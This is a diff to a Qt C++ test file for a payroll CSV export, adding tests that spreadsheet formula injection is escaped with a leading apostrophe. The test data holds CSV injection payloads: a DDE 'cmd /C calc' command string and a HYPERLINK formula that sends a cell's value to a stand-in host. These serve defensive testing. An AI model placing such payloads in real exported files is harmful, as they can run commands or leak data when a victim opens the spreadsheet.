@@ -34,6 +34,8 @@ Run cli(const QStringList &args)
 
 } // namespace
 
+Q_DECLARE_METATYPE(reports::CsvCell)
+
 class TstTotalsCli : public QObject {
     Q_OBJECT
 private Q_SLOTS:
@@ -43,6 +45,8 @@ private Q_SLOTS:
     void refusals();
     void csvFields_data();
     void csvFields();
+    void formulaCells_data();
+    void formulaCells();
 
 private:
     QTemporaryDir m_dir;
@@ -131,19 +135,79 @@ void TstTotalsCli::refusals()
 
 void TstTotalsCli::csvFields_data()
 {
+    using reports::CsvCell;
     QTest::addColumn<QString>("text");
+    QTest::addColumn<CsvCell>("cell");
     QTest::addColumn<QString>("field");
-    QTest::newRow("plain") << "Ali" << "Ali";
-    QTest::newRow("comma") << "a,b" << "\"a,b\"";
-    QTest::newRow("quote") << "say \"hi\"" << "\"say \"\"hi\"\"\"";
-    QTest::newRow("line break") << "a\nb" << "\"a\nb\"";
-    QTest::newRow("blank at the end") << "Ali " << "\"Ali \"";
+    QTest::newRow("plain") << "Ali" << CsvCell::Text << "Ali";
+    QTest::newRow("comma") << "a,b" << CsvCell::Text << "\"a,b\"";
+    QTest::newRow("quote") << "say \"hi\"" << CsvCell::Text << "\"say \"\"hi\"\"\"";
+    QTest::newRow("line break") << "a\nb" << CsvCell::Text << "\"a\nb\"";
+    QTest::newRow("blank at the end") << "Ali " << CsvCell::Text << "\"Ali \"";
+    // A figure is told from a formula by its cell.
+    QTest::newRow("negative figure") << "-12.5" << CsvCell::Figure << "-12.5";
+    QTest::newRow("negative figure as text") << "-12.5" << CsvCell::Text << "'-12.5";
+    QTest::newRow("formula in a figure cell") << "-1+2" << CsvCell::Figure << "'-1+2";
 }
 
 void TstTotalsCli::csvFields()
 {
     QFETCH(QString, text);
-    QTEST(reports::csvField(text), "field");
+    QFETCH(reports::CsvCell, cell);
+    QTEST(reports::csvField(text, cell), "field");
+}
+
+void TstTotalsCli::formulaCells_data()
+{
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<double>("tax");
+    QTest::addColumn<QByteArray>("nameCell");
+    QTest::addColumn<QByteArray>("taxCell");
+    QTest::newRow("=") << QStringLiteral("=HYPERLINK(\"http://x/?\"&B2,\"Click\")") << 33.3
+                       << QByteArray("\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"Click\"\")\"") << QByteArray("33.3");
+    QTest::newRow("+") << QStringLiteral("+cmd|' /C calc'!A0") << 33.3 << QByteArray("'+cmd|' /C calc'!A0")
+                       << QByteArray("33.3");
+    QTest::newRow("-") << QStringLiteral("-2+3+cmd|' /C calc'!A0") << 33.3 << QByteArray("'-2+3+cmd|' /C calc'!A0")
+                       << QByteArray("33.3");
+    QTest::newRow("@") << QStringLiteral("@SUM(1+9)*cmd|' /C calc'!A0") << 33.3
+                       << QByteArray("'@SUM(1+9)*cmd|' /C calc'!A0") << QByteArray("33.3");
+    QTest::newRow("tab") << QStringLiteral("\t=1+1") << 33.3 << QByteArray("'\t=1+1") << QByteArray("33.3");
+    QTest::newRow("carriage return") << QStringLiteral("\r=1+1") << 33.3 << QByteArray("\"'\r=1+1\"")
+                                     << QByteArray("33.3");
+    QTest::newRow("harmless name") << QStringLiteral("Ali Hassan") << 33.3 << QByteArray("Ali Hassan")
+                                   << QByteArray("33.3");
+    QTest::newRow("Arabic name") << QString::fromUtf8("منى فتحى") << 33.3 << QByteArray("منى فتحى")
+                                 << QByteArray("33.3");
+    QTest::newRow("negative tax stays a figure") << QStringLiteral("Refund") << -12.5 << QByteArray("Refund")
+                                                 << QByteArray("-12.5");
+}
+
+// A name that a spreadsheet would run as a formula is written as text, with
+// a leading apostrophe; the figures stay figures. Through the writer and
+// through varneth-cli, on a file of its own.
+void TstTotalsCli::formulaCells()
+{
+    QFETCH(QString, name);
+    QFETCH(double, tax);
+    QFETCH(QByteArray, nameCell);
+    QFETCH(QByteArray, taxCell);
+    QTemporaryDir dir;
+    const QString file = testdb::install(dir.path());
+    QBuffer written;
+    written.open(QIODevice::WriteOnly);
+    {
+        db::Connection c(QStringLiteral("formula"));
+        c.open(file);
+        db::insertEmployee(c, {"00001", name, "1", "1", "14", "11", 900, "0", "00"});
+        db::insertMonth(c, {"00001", "01", "2008", "0", 1000, 400.25, 10, 0, 0, 416.66, tax, 1000});
+        QVERIFY(reports::writeTotalsCsv(written, c, "01", "01", "2008", i18n::Lang::English));
+    }
+    const Run r = cli({file, QStringLiteral("1"), QStringLiteral("1"), QStringLiteral("2008")});
+    QCOMPARE(r.status, 0);
+
+    const QByteArray line = "1,00001," + nameCell + ",1000,400.25,10," + taxCell + "\r\n";
+    for (const QByteArray &csv : {written.data(), r.out})
+        QCOMPARE(csv.mid(csv.indexOf("\r\n") + 2), line);
 }
 
 QTEST_MAIN(TstTotalsCli)
